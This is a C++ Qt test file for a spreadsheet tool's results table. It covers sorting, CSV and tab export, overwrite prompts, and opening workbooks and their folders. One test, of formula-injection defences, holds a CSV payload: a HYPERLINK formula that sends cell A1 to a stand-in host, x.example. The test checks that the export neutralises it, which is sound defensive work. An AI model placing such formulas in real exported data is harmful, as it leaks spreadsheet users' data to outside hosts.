#include <unistd.h>

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QtTest>
#include <cstdio>

#include "commands/lists/result_places.h"
#include "commands/lists/row_list.h"
#include "commands/names/main_window_names.h"
#include "host/core/file_name.h"
#include "support/command_world.h"
#include "support/scripted_desktop.h"

using namespace cellgrain;

namespace {

using World = testing::TestWorld<>;

QByteArray readAll(const QString& path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
}

// A workbook name whose bytes aren't UTF-8, as the file system may hold one.
QString oddName(const QString& folder) {
    return host::fileNameFromBytes(folder.toUtf8() + QByteArray("/caf\xe9 \"q\".xlsx"));
}

std::vector<int> shown(const ResultPlacesOrder& order) { return order.shownRows(); }

}  // namespace

class TestResultPlaces : public QObject {
    Q_OBJECT

    QTemporaryDir dir_;

    // Rows whose places sort differently by each column.
    static void fill(RowList& results) {
        results.setHeaders("Results", "Results");
        results.append("pear", {"/b/Book10.xlsx", "Sheet2", 9, 0});   // 0: A10
        results.append("Apple", {"/a/book2.xlsx", "sheet1", 1, 2});   // 1: C2
        results.append("apple", {"/b/Book10.xlsx", "Sheet1", 1, 0});  // 2: A2
        results.append("fig", {"/a/book2.xlsx", "Sheet1", 1, 2});     // 3: C2
        results.append("no place");                                   // 4
    }

private slots:
    // Each column orders by its own key, ties in list order whichever way; no column gives the
    // list order back.
    void sortsByEachColumnAndBack() {
        World w;
        fill(w.results);
        ResultPlacesTable table(w.results);
        ResultPlacesOrder order(table);
        QCOMPARE(shown(order), std::vector<int>({0, 1, 2, 3, 4}));
        // Workbook: by file name as text, case aside (Book10 before book2), the row without one
        // first; downwards the row without one last, and the rows of one workbook in list order.
        order.sort(int(PlaceColumn::Workbook), Qt::AscendingOrder);
        QCOMPARE(shown(order), std::vector<int>({4, 0, 2, 1, 3}));
        order.sort(int(PlaceColumn::Workbook), Qt::DescendingOrder);
        QCOMPARE(shown(order), std::vector<int>({1, 3, 0, 2, 4}));
        // Cell: A2 before C2 before A10 (rows as numbers), equal cells in list order.
        order.sort(int(PlaceColumn::Cell), Qt::AscendingOrder);
        QCOMPARE(shown(order), std::vector<int>({4, 2, 1, 3, 0}));
        order.sort(int(PlaceColumn::Cell), Qt::DescendingOrder);
        QCOMPARE(shown(order), std::vector<int>({0, 1, 3, 2, 4}));
        order.sort(-1);
        QCOMPARE(shown(order), std::vector<int>({0, 1, 2, 3, 4}));

        // The table follows the list: its columns, a header set while a command reads, rows
        // added and removed, and the place on hover.
        QCOMPARE(table.columnCount(), 4);
        QCOMPARE(table.headerData(0, Qt::Horizontal, Qt::DisplayRole).toString(),
                 QString("Workbook"));
        QCOMPARE(table.data(table.index(0, 0), Qt::DisplayRole).toString(), QString("Book10.xlsx"));
        QCOMPARE(table.data(table.index(0, 2), Qt::DisplayRole).toString(), QString("A10"));
        QCOMPARE(table.data(table.index(0, 3), Qt::ToolTipRole).toString(),
                 QString("Sheet2!A10 in /b/Book10.xlsx"));
        w.results.setHeaders("Between", "Results");
        QCOMPARE(table.headerData(3, Qt::Horizontal, Qt::DisplayRole).toString(),
                 QString("Between"));
        // A row removed leaves the order; one added stands after the sorted rows.
        order.sort(int(PlaceColumn::Result), Qt::AscendingOrder);
        w.results.removeAt(2);
        QCOMPARE(shown(order), std::vector<int>({1, 2, 3, 0}));
        w.results.append("banana", {"/c.xlsx", "S", 0, 0});
        QCOMPARE(shown(order), std::vector<int>({1, 2, 3, 0, 4}));
        w.results.clear();
        QCOMPARE(order.rowCount(), 0);
    }

    // Copying nothing leaves the clipboard; saving over a file asks first, and a target that
    // can't be written gets the error report naming it.
    void copiesAndSaves() {
        World w;
        w.results.append("1,5", {"/d/plain.xlsx", "S 1", 0, 0});
        copyResultsWithPlaces(w.world, {});
        QVERIFY(w.desktop.clipboard.isNull());

        const QString path = dir_.filePath("places.csv");
        QFile old(path);
        QVERIFY(old.open(QIODevice::WriteOnly) && old.write("old") == 3);
        old.close();
        w.desktop.saveAnswers.enqueue(path);
        w.desktop.answers.enqueue(Desktop::Answer::No);
        saveResultsWithPlaces(w.world, main_window::kSaveResultsWithPlaces, w.window, {0});
        QCOMPARE(w.desktop.texts(),
                 QStringList({"Are you sure you wish to overwrite " + path + " ?"}));
        QCOMPARE(readAll(path), QByteArray("old"));

        w.desktop.messages.clear();
        const QString unwritable = dir_.filePath("missing/places.csv");
        w.desktop.saveAnswers.enqueue(unwritable);
        saveResultsWithPlaces(w.world, main_window::kSaveResultsWithPlaces, w.window, {0});
        QCOMPARE(testing::reportedSteps(w.desktop), QList<int>({106}));
        QVERIFY(w.desktop.messages[0].text.startsWith("Can't create \"" + unwritable + "\""));
        QVERIFY(w.desktop.messages[0].text.contains("mnuSaveWithPlaces_Click"));
        QCOMPARE(w.pointers, std::vector<Pointer>({Pointer::Busy, Pointer::Arrow}));
    }

    // The comma-separated file defuses every field a spreadsheet would run as a formula, its
    // workbook and sheet too, before it quotes; numbers stand as they are, and so do the fields
    // copied with places.
    void formulasInTheCsvFileAreDefused() {
        World w;
        w.results.append("=HYPERLINK(\"http://x.example/?x=\"&A1, \"x\")",
                         {"=evil.xlsx", "@S", 0, 0});
        w.results.append("-5", {"/d/plain.xlsx", "+S", 1, 1});
        w.results.append("\rline", {"/d/plain.xlsx", "-3", 2, 2});
        QCOMPARE(placesCsvText(w.results, {0, 1, 2}),
                 QString("Workbook,Sheet,Cell,Result\r\n"
                         "'=evil.xlsx,'@S,A1,\"'=HYPERLINK(\"\"http://x.example/?x=\"\"&A1, "
                         "\"\"x\"\")\"\r\n"
                         "/d/plain.xlsx,'+S,B2,-5\r\n"
                         "/d/plain.xlsx,-3,C3,\"'\rline\"\r\n"));
        QCOMPARE(placesTabText(w.results, {1}), QString("/d/plain.xlsx\t+S\tB2\t-5\r\n"));
        QVERIFY(placesTabText(w.results, {0}).startsWith("=evil.xlsx\t@S\tA1\t\"=HYPERLINK("));
    }

    // The workbook opens with the desktop's program, and its folder; the address holds the
    // name's very bytes. A row without a workbook opens nothing; a workbook gone says so.
    void opensTheWorkbookAndItsFolder() {
        World w;
        const QString book = dir_.filePath("my book#1.xlsx");
        QFile file(book);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.close();
        const QString odd = oddName(dir_.path());
        FILE* oddFile = std::fopen(host::fileNameToBytes(odd).constData(), "w");
        QVERIFY(oddFile != nullptr);
        std::fclose(oddFile);
        w.results.append("x", {book, "S", 0, 0});
        w.results.append("y", {odd, "S", 0, 0});
        w.results.append("z");
        w.results.append("gone", {dir_.filePath("gone.xlsx"), "S", 0, 0});

        const QString folder = QString::fromLatin1(QUrl::toPercentEncoding(dir_.path(), "/"));
        openResultWorkbook(w.world, 0);
        showResultInFolder(w.world, 0);
        openResultWorkbook(w.world, 1);
        openResultWorkbook(w.world, 2);
        QCOMPARE(w.desktop.openedUrls,
                 QStringList({"file://" + folder + "/my%20book%231.xlsx", "file://" + folder,
                              "file://" + folder + "/caf%E9%20%22q%22.xlsx"}));
        QCOMPARE(QUrl(w.desktop.openedUrls[0]).toLocalFile(), book);
        QVERIFY(w.desktop.messages.empty());
        showResultInFolder(w.world, 3);
        QCOMPARE(w.desktop.openedUrls.size(), 3);
        QCOMPARE(w.desktop.texts(),
                 QStringList({"The workbook " + dir_.filePath("gone.xlsx") + " can't be found."}));
        ::unlink(host::fileNameToBytes(odd).constData());  // a name QDir can't remove
    }
};

QTEST_MAIN(TestResultPlaces)
#include "tst_result_places.moc"
